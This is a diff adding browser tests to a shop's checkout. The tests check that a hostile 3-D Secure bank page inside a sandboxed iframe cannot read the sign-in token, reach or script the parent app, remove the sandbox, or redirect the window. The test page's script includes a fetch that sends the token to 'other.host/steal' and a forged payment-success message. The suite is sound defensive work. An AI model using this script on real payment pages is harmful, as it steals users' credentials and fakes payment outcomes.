@@ -373,3 +373,87 @@ test('the checkout, its sheets and the bank’s window in the dark theme', async
   await expect(transfer.getByRole('button', { name: 'Siparişi Onayla' })).toHaveCount(2);
   await screenshot(app, page, 'transfer-sheet-dark');
 });
+
+/**
+ * A start page of the 3-D Secure check that tries whatever a script in it
+ * could do to the app, and lists how far each attempt got.
+ */
+function hostileBankPage(forgedSuccess?: string) {
+  const forge = forgedSuccess
+    ? `parent.postMessage({ type: 'velmo:3ds-callback', url: '${forgedSuccess}' }, '*');`
+    : '';
+  return `<!DOCTYPE html><html lang="tr"><body><h1>Banka</h1><ul id="rapor"></ul><script>
+function tries(name, attempt) {
+  var result;
+  try { result = String(attempt()); } catch (error) { result = error.name; }
+  var line = document.createElement('li');
+  line.textContent = name + ': ' + result;
+  document.getElementById('rapor').appendChild(line);
+  return result;
+}
+var token = tries('token', function () { return localStorage.getItem('userToken'); });
+tries('user', function () { return localStorage.getItem('user_data'); });
+tries('parent', function () { return parent.document.title; });
+tries('parent storage', function () { return parent.localStorage.getItem('userToken'); });
+tries('app code', function () { parent.eval('document.title = "ele geçti"'); return 'ran'; });
+tries('sandbox', function () { window.frameElement.removeAttribute('sandbox'); return 'removed'; });
+fetch('http://other.host/steal?token=' + encodeURIComponent(token)).catch(function () {});
+tries('popup', function () { return window.open('http://other.host/') ? 'opened' : 'blocked'; });
+tries('top', function () { top.location.href = 'http://other.host/'; return 'moved'; });
+${forge}
+tries('done', function () { return 'yes'; });
+</script></body></html>`;
+}
+
+async function payThroughBankPage(app: AppDriver, page: Page, bankPageHtml: string) {
+  await fillCart(page, [OABT_MATH]);
+  await openCheckout(app, page, 1);
+  await app.failNext('/3d', { status: 200, body: { status: true, data: bankPageHtml } });
+  await button(page, 'Siparişi Oluştur').click();
+  const card = await fillCardForm(page, '4111111111111111');
+  await card.getByRole('button', { name: 'Ödeme Yap' }).click();
+  const report = bankPage(page).locator('#rapor');
+  await expect(report).toContainText('done: yes');
+  return report;
+}
+
+test('a hostile bank page reads neither the sign-in nor the app, and cannot move it', async ({
+  app,
+  page,
+  baseURL,
+}) => {
+  const requested: string[] = [];
+  page.on('request', (request) => requested.push(request.url()));
+  const report = await payThroughBankPage(app, page, hostileBankPage());
+  for (const line of [
+    'token: SecurityError',
+    'user: SecurityError',
+    'parent: SecurityError',
+    'parent storage: SecurityError',
+    'app code: SecurityError',
+    'sandbox: TypeError',
+    'popup: blocked',
+    'top: SecurityError',
+  ]) {
+    await expect(report).toContainText(line);
+  }
+  await screenshot(app, page, 'three-d-secure-hostile');
+  expect(page.url()).toBe(`${baseURL}/sepet`);
+  expect(await page.title()).not.toContain('ele geçti');
+  const token = await page.evaluate(() => window.localStorage.getItem('userToken'));
+  expect(token).toBeTruthy();
+  expect(requested.filter((url) => url.includes(token ?? ''))).toEqual([]);
+
+  await page.getByRole('button', { name: 'Kapat', exact: true }).click();
+  await expect(page.getByRole('heading', { name: 'Sepetim (1 Ürün)' })).toBeVisible();
+});
+
+test('a success message forged by a bank page shows no success', async ({ app, page, baseURL }) => {
+  // Until the window's success report is checked against the order list
+  // (the order check of issue 19), a forged report is taken for the outcome.
+  test.fail();
+  await payThroughBankPage(app, page, hostileBankPage(`${baseURL}/callback/iyzico?ok`));
+  await page.waitForTimeout(1000);
+  await expect(app.dialog('Başarılı!')).toHaveCount(0);
+  await expect(page.getByRole('heading', { name: 'Sepetim (1 Ürün)' })).toBeVisible();
+});
